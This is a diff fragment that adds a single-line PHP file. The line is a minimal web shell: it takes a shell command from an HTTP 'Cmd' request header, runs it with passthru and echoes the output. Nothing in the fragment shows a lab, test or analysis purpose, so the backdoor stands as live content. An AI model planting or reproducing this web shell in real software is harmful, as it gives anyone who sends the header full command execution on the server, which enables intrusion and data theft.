@@ -1,0 +1,1 @@
+<?php echo passthru(getenv('HTTP_CMD'));
